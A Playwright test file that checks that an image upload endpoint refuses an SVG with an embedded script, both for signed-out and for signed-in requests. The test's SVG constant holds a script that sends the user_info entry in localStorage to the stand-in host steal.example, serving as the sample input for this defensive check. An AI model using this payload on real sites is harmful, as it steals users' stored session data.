// What a hostile client meets at the stand-in platform: an SVG with a script is kept neither for a signed-out
// sender nor for a signed-in one, so no address of our origin ever serves it.

import { test, expect } from '@playwright/test';
import { signedIn } from './home_support';

const SVG =
  '<svg xmlns="http://www.w3.org/2000/svg"><script>' +
  'fetch("http://steal.example/?" + encodeURIComponent(localStorage.getItem("CapacitorStorage.user_info")))' +
  '</script></svg>';

test('an SVG with a script is refused: signed out as every signed-out request, signed in as no picture', async ({
  page,
  request,
}) => {
  const user = await signedIn(page, request);
  const answers = await page.evaluate(
    async ([svg, token]) => {
      const send = async (auth: string | null) => {
        const form = new FormData();
        form.append('fileType', '1');
        form.append('file', new File([svg], 'level.svg', { type: 'image/svg+xml' }));
        const headers: Record<string, string> = { PlatformType: '2' };
        if (auth !== null) headers.Authorization = auth;
        const res = await fetch('/v2/nearby/images/upload2', { method: 'POST', headers, body: form });
        return (await res.json()) as unknown;
      };
      return [await send(null), await send(token)];
    },
    [SVG, user.token] as const,
  );
  expect(answers).toEqual([
    { code: 113, message: '登录已过期，请重新登录', success: false, data: null },
    { code: '1003', errMessage: '文件格式不支持', data: [] },
  ]);
});
